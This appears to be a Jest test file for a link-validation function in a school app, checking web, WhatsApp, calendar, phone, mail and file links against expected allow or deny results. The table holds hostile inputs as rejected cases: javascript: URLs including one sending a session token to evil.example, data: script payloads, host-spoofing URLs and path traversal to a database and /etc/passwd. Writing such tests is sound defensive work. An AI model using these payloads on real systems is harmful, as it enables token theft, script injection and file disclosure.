/*
 * Checks linkAllowed against a table of links, each with the kind it is asked as and the expected
 * answer. The kind matters as much as the address: the same webcal link passes as a calendar link
 * and fails as a web one. A last test covers plain http when the platform has no usable origin.
 */
import { linkAllowed, type LinkKind } from './linkRules';

/**
 * Plain http passes only when host and port both equal this origin's, so port 9999 on the same
 * host is refused.
 */
const PLATFORM = 'http://127.0.0.1:8081';

test.each<[string, LinkKind, boolean]>([
  ['https://app.zenlora.ma/fr/school-admin/offers', 'web', true],
  ['HTTPS://Docs.Example/x?y=1#z', 'web', true],
  ['http://127.0.0.1:8081/ar/verify-email?token=a', 'web', true],
  ['http://127.0.0.1:9999/ar', 'web', false],
  ['http://127.0.0.1:8081.evil.example/x.pdf', 'web', false],
  ['http://evil.example/', 'web', false],
  ['javascript:alert(document.domain)', 'web', false],
  ['JavaScript:fetch("//evil.example?"+sessionStorage.token)', 'web', false],
  ['java\tscript:alert(1)', 'web', false],
  [' javascript:alert(1)', 'web', false],
  ['data:text/html,<script>alert(1)</script>', 'web', false],
  ['intent://scan/#Intent;scheme=zxing;end', 'web', false],
  ['file:///data/data/app/databases/zenlora.db', 'web', false],
  ['https://user:pw@evil.example/', 'web', false],
  ['https://app.zenlora.ma@evil.example/', 'web', false],
  ['https://evil.example\\@app.zenlora.ma/', 'web', false],
  ['https:///path', 'web', false],
  ['https://wa.me/212600000000?text=ZL-1234', 'whatsapp', true],
  ['https://api.whatsapp.com/send?phone=212600000000', 'whatsapp', true],
  ['whatsapp://send?phone=212600000000&text=ZL-1234', 'whatsapp', true],
  ['https://wa.me.evil.example/212600000000', 'whatsapp', false],
  ['https://evil.example/wa.me', 'whatsapp', false],
  ['http://wa.me/212600000000', 'whatsapp', false],
  ['https://wa.me@evil.example/', 'whatsapp', false],
  ['https://app.zenlora.ma/x', 'whatsapp', false],
  ['javascript:alert(1)//https://wa.me/', 'whatsapp', false],
  ['webcal://app.zenlora.ma/api/calendar/feed/abc.ics', 'calendar', true],
  ['WEBCAL://App.Zenlora.ma/feed.ics', 'calendar', true],
  ['webcal://app.zenlora.ma/feed.ics', 'web', false],
  ['https://app.zenlora.ma/feed.ics', 'calendar', false],
  ['webcal://user:pw@evil.example/feed.ics', 'calendar', false],
  ['webcal:javascript:alert(1)', 'calendar', false],
  ['javascript:alert(1)//webcal://x', 'calendar', false],
  ['tel:+212600000003', 'tel', true],
  ['tel:0600000003', 'tel', true],
  ['tel:+212 600 000 003', 'tel', false],
  ['tel:*21#', 'tel', false],
  ['tel:+212600000003', 'web', false],
  ['https://app.zenlora.ma/', 'tel', false],
  ['mailto:direction@annour.ma', 'mail', true],
  ['MAILTO:direction@annour.ma?subject=Inscription', 'mail', true],
  ['mailto:direction@annour.ma', 'web', false],
  ['mailto:javascript:alert(1)//@x.ma', 'mail', false],
  ['https://annour.ma/', 'mail', false],
  ['file:///data/user/0/app/cache/cartable-doc1.pdf', 'file', true],
  ['file:///data/cache/../databases/zenlora.db', 'file', false],
  ['file:///../etc/passwd', 'file', false],
  ['file://evil.example/share/x.pdf', 'file', false],
  ['cache/cartable-doc1.pdf', 'file', false],
  ['https://app.zenlora.ma/x.pdf', 'file', false],
])('%s as a %s link: %s', (url, kind, allowed) => {
  expect(linkAllowed(url, kind, PLATFORM)).toBe(allowed);
});

// https returns before the origin is compared, so this case concerns http alone: an origin that
// does not parse gives null, which matches no link.
test('without a usable platform origin plain http is never allowed', () => {
  expect(linkAllowed('http://127.0.0.1:8081/x', 'web', '')).toBe(false);
});
